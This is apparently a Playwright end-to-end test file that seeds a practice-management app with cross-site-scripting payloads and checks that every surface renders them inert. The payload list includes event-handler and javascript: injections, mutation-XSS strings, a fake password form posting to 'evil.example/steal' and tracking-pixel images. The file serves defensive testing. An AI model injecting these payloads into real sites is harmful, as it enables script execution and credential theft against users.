import type { Locator, Page } from '@playwright/test';
import type { PracticeServer } from '../../server/src/app';
import { test, expect } from '../fixtures';
import { dismissAlert, selectText, waitForAlert, openDashboard } from '../support';
import { openMyPending, openTab } from '../tasks/task-steps';
import { openRepeatedTasks, row as repeatedRow } from '../repeated-tasks/steps';
import { openTickets } from '../tickets/steps';

/**
 * Markup a colleague could save as a name or a text: each entry sets its own window flag when its script runs.
 * Entries that would swallow what follows them when parsed as HTML (a raw-text element left open) come last.
 */
const flag = (n: number) => `window.__hostile_${n}=1`;
const PAYLOADS = [
  `<img src=x onerror=${flag(1)}>`,
  `<svg onload=${flag(2)}></svg>`,
  `<svg><svg onload=${flag(3)}></svg></svg>`,
  `<iframe srcdoc="<script>parent.__hostile_4=1</script>"></iframe>`,
  `<script>${flag(5)}</script>`,
  `<a href="javascript:${flag(6)}">Open your invoice</a>`,
  `<form action="https://evil.example/steal"><input type=password name=p><button>Sign in again</button></form>`,
  `<details open ontoggle=${flag(8)}><summary>More</summary>hidden</details>`,
  `<input autofocus onfocus=${flag(9)}>`,
  `<video><source onerror=${flag(10)}></video>`,
  `"><img src=x onerror=${flag(11)}>`,
  `<a href="jav&#x09;ascript:${flag(12)}">Tab</a>`,
  `<object data="javascript:${flag(13)}"></object><embed src="javascript:${flag(13)}">`,
  `<img src="https://tracker.example/pixel.png"><p style="background:url(https://tracker.example/bg.png)">x</p>`,
  `<marquee onstart=${flag(15)}>m</marquee>`,
  `<noscript><p title="</noscript><img src=x onerror=${flag(16)}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${flag(17)}>`,
  `<select onfocus=${flag(18)} autofocus><option>x</option></select><textarea>`,
];
const HOSTILE = PAYLOADS.join(' ');

const EMPLOYEE_ID = 90;
const CLIENT_ID = 290;
const REPEATED_ID = 900;
/** The employee's last name and the client's tail: how the test finds them among the markup. */
const EMPLOYEE_LAST = 'Iyer-Hostile';
const CLIENT_TAIL = 'Hostile Traders';

type Row = Record<string, unknown>;
const table = (server: PracticeServer, name: string) => server.ctx.table<Record<string, Row[] | unknown>>(name);
const rows = (server: PracticeServer, name: string, key: string) => table(server, name)[key] as Row[];

/**
 * Puts the payloads into the server's data for this test only (the next test's reset seeds the fixtures again):
 * an employee's first name, a client's name, three of that client's tasks (assigned to Asha, to the employee and
 * to the client), a repeated task, a task comment, a news item and a ticket with a reply.
 */
function seedHostileData(server: PracticeServer): void {
  const employees = rows(server, 'staff-employees', 'employees');
  employees.push({
    ...employees[0],
    id: EMPLOYEE_ID,
    first_name: HOSTILE,
    last_name: EMPLOYEE_LAST,
    email: 'hostile@practice.test',
  });
  const clients = rows(server, 'clients', 'clients');
  clients.push({ ...clients[0], id: CLIENT_ID, name: `${HOSTILE} ${CLIENT_TAIL}`, email: 'hostile@example.in' });

  const tasks = rows(server, 'tasks', 'tasks');
  const task = (id: number, due: string, assign: Row): Row => ({
    ...tasks[0],
    id,
    name: `${HOSTILE} task ${id}`,
    client_id: CLIENT_ID,
    due_date: due,
    status: 'pending',
    created_by_user_id: 1,
    ...assign,
  });
  // Due before every fixture task, so they head their lists.
  tasks.push(
    task(9001, '2020-01-01', { assign_id: 1, assign_to_client: false }),
    task(9002, '2020-01-02', { assign_id: EMPLOYEE_ID, assign_to_client: false }),
    task(9003, '2020-01-03', { assign_id: CLIENT_ID, assign_to_client: true }),
  );
  const comments = rows(server, 'tasks', 'comments');
  comments.push({ ...comments[0], task_id: 9001, comment: `<p><b>Bold</b> stays</p>${HOSTILE}`, upload_document: '' });

  const repeated = rows(server, 'repeated-tasks', 'repeated_tasks');
  repeated.push({
    ...repeated[0],
    id: REPEATED_ID,
    name: `${HOSTILE} repeated`,
    client_id: CLIENT_ID,
    assign_id: EMPLOYEE_ID,
    assign_to_client: false,
    summary: HOSTILE,
  });

  const news = rows(server, 'news', 'items')[0];
  Object.assign(news, { short_description: HOSTILE, description: `<p><b>Bold</b> stays</p>${HOSTILE}` });

  const ticket = rows(server, 'tickets', 'tickets')[0] as Row & { comments: Row[] };
  ticket['html_content'] = `<p><b>Bold</b> stays</p>${HOSTILE}`;
  ticket.comments[0]['html_content'] = HOSTILE;
}

/** The flags of the payloads whose script ran. */
function ran(page: Page): Promise<string[]> {
  return page.evaluate(() => Object.keys(window).filter((k) => k.startsWith('__hostile_')));
}

/**
 * Live markup anywhere in the page's body, shadow roots included: handlers, script addresses, forms, frames, pictures
 * from another site; and in the blocks that show server HTML, form controls and toggles as well.
 */
function liveMarkup(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const CONTENT = '.news-description, .ticket-description, app-support-ticket-detail .comment-text, .comment-body';
    const CONTROLS = ['input', 'button', 'select', 'textarea', 'details', 'summary', 'option'];
    const found: string[] = [];
    // The app's own start script is the one element of the page outside its root and its overlays.
    const own = (el: Element) => el.matches('body > script[type="module"][src]');
    const visit = (root: Element | ShadowRoot) => {
      for (const el of Array.from(root.querySelectorAll('*'))) {
        if (own(el)) continue;
        const tag = el.tagName.toLowerCase();
        for (const attr of Array.from(el.attributes)) {
          // As the browser reads an address: control characters and blanks inside the scheme do not count.
          const value = [...attr.value]
            .filter((c) => c.charCodeAt(0) > 0x20)
            .join('')
            .toLowerCase();
          if (attr.name.toLowerCase().startsWith('on')) found.push(`${tag}[${attr.name}]`);
          if (value.startsWith('javascript:') || value.startsWith('vbscript:'))
            found.push(`${tag}[${attr.name}=script]`);
        }
        if (['form', 'iframe', 'frame', 'object', 'embed', 'script'].includes(tag)) found.push(tag);
        if (tag === 'img') {
          const src = el.getAttribute('src') ?? '';
          if (!src.startsWith('data:image/') && new URL(src, document.baseURI).origin !== location.origin) {
            found.push(`img ${src}`);
          }
        }
        const style = el.getAttribute('style') ?? '';
        if (/url\(\s*['"]?https?:/i.test(style) && !style.includes(location.origin)) found.push(`${tag}[style=url]`);
        if (CONTROLS.includes(tag) && el.closest(CONTENT)) found.push(`${tag} in server HTML`);
        if (el.shadowRoot) visit(el.shadowRoot);
      }
    };
    visit(document.body);
    return found;
  });
}

/** Lets pictures that are already loading fail (and fire their handlers) before the page is judged. */
async function settle(page: Page): Promise<void> {
  await page.evaluate(
    () =>
      new Promise<void>((done) => {
        const probe = new Image();
        probe.onload = probe.onerror = () => requestAnimationFrame(() => done());
        probe.src = `/settle-${Date.now()}.png`;
      }),
  );
}

async function expectClean(page: Page, surface: string): Promise<void> {
  await settle(page);
  expect({ surface, ran: await ran(page), live: await liveMarkup(page) }).toEqual({ surface, ran: [], live: [] });
}

/** Opens a select's alert, checks that its radio labels show the server's text as it came, and cancels it. */
async function openOptions(page: Page, select: Locator, expected: string[]): Promise<void> {
  await select.click();
  const alert = page.locator('ion-alert:not(.overlay-hidden)').last();
  const labels = alert.locator('.alert-radio-label');
  await expect(labels.first()).toBeVisible();
  const texts = await labels.allTextContents();
  for (const text of expected) expect(texts.map((t) => t.trim())).toContain(text);
  await expectClean(page, 'select options');
  await dismissAlert(page, 'Cancel');
}

const EMPLOYEE_NAME = `${HOSTILE} ${EMPLOYEE_LAST}`;
const CLIENT_NAME = `${HOSTILE} ${CLIENT_TAIL}`;

test.describe('server text on every surface', () => {
  test('names full of markup show as text in the task lists and their assignee selects', async ({
    page,
    practiceServer,
  }) => {
    seedHostileData(practiceServer);

    const myPending = await openMyPending(page);
    const first = myPending.locator('.task-row').first();
    await expect(first).toContainText(`${HOSTILE} task 9001`);
    await expectClean(page, 'MY PENDING');
    const select = first.locator('app-task-assignee-select');
    expect(await selectText(select)).toBe('Asha Mehta');
    await openOptions(page, select, [EMPLOYEE_NAME, CLIENT_NAME]);

    const allPending = await openTab(page, 'all_pending', 'app-all-pending-task-list');
    await expect(allPending.locator('.task-row').nth(2)).toContainText(`${HOSTILE} task 9003`);
    await expectClean(page, 'ALL PENDING');
    const selects = allPending.locator('.task-row app-task-assignee-select');
    expect(await selectText(selects.nth(1))).toBe(EMPLOYEE_NAME);
    expect(await selectText(selects.nth(2))).toBe(CLIENT_NAME);
  });

  test('a task comment of markup keeps its formatting and nothing active on the comment page', async ({
    page,
    practiceServer,
  }) => {
    seedHostileData(practiceServer);
    const myPending = await openMyPending(page);
    await myPending.locator('.task-name', { hasText: 'task 9001' }).click();
    await page.locator('ion-popover .add-comment').click();
    const comments = page.locator('app-task-comment');
    await expect(comments.locator('.comment-body b', { hasText: 'Bold' })).toBeVisible();
    await expectClean(page, 'task comments');
  });

  test('names full of markup show as text in the repeated-task list, its select, edit form and pick list', async ({
    page,
    practiceServer,
  }) => {
    seedHostileData(practiceServer);
    const list = await openRepeatedTasks(page);
    const repeated = repeatedRow(list, `${CLIENT_TAIL}`).first();
    await expect(repeated).toContainText(`${HOSTILE} repeated`);
    await expectClean(page, 'repeated task list');
    const repeatedSelect = repeated.locator('ion-select');
    expect(await selectText(repeatedSelect)).toBe(EMPLOYEE_NAME);
    await openOptions(page, repeatedSelect, [EMPLOYEE_NAME, CLIENT_NAME]);

    await repeated.locator('.row-menu').click();
    await page.locator('app-repeated-task-popover .menu-edit').click();
    const form = page.locator('app-repeated-task-edit');
    await expect(form.locator('#txtClientId input')).toHaveValue(CLIENT_NAME);
    await expect(form.locator('#txtAssigneeId input')).toHaveValue(EMPLOYEE_NAME);
    await expectClean(page, 'repeated task edit form');
    await form.locator('#txtAssigneeId').click();
    const options = page.locator('app-select-search');
    await expect(options.locator('ion-item', { hasText: EMPLOYEE_LAST })).toHaveText(EMPLOYEE_NAME);
    await expectClean(page, 'assignee pick list');
  });

  test('a refusal whose text is markup shows that text, whole, as text', async ({ page, server }) => {
    const myPending = await openMyPending(page);
    const select = myPending.locator('.task-row').first().locator('app-task-assignee-select');
    const refusal = `<svg onload=${flag(99)}>Refused <b>now</b>`;
    await server.fault({
      method: 'POST',
      path: 'v1/ca/tasks/*/change-assignee/*',
      kind: 'error500',
      body: { success: false, error: refusal },
    });
    await select.click();
    await page.locator('ion-alert .alert-radio-button', { hasText: 'Ravi Kumar' }).click();
    await page.locator('ion-alert .alert-button', { hasText: /^ok$/i }).click();
    const alert = await waitForAlert(page);
    expect([alert.header, alert.message]).toEqual(['Error', refusal]);
    await expectClean(page, 'error alert');
    await dismissAlert(page);
  });

  test('the ticket detail keeps its formatting and drops every active part of its markup', async ({
    page,
    practiceServer,
  }) => {
    seedHostileData(practiceServer);
    const tickets = await openTickets(page);
    await tickets.locator('.ticket-row').first().click();
    const detail = page.locator('app-support-ticket-detail');
    await expect(detail.locator('.ticket-description b')).toHaveText('Bold');
    await expect(detail.locator('.comment-box').first().locator('.comment-text')).toContainText('Open your invoice');
    await expectClean(page, 'ticket detail');
  });

  test('the news detail keeps its formatting and drops every active part of its markup', async ({
    page,
    practiceServer,
  }) => {
    seedHostileData(practiceServer);
    await openDashboard(page);
    await page.locator('app-dashboard ion-menu-button').click();
    await page.locator('ion-menu .menu-entry', { hasText: 'NEWS' }).click();
    const list = page.locator('app-news-circular-list');
    await expect(list.locator('.news-row').first()).toBeVisible();
    await expectClean(page, 'news list');
    await list.locator('.news-row', { hasText: 'GST council' }).click();
    const news = page.locator('app-news-circular-detail');
    await expect(news.locator('.news-description b')).toHaveText('Bold');
    await expectClean(page, 'news detail');
  });
});
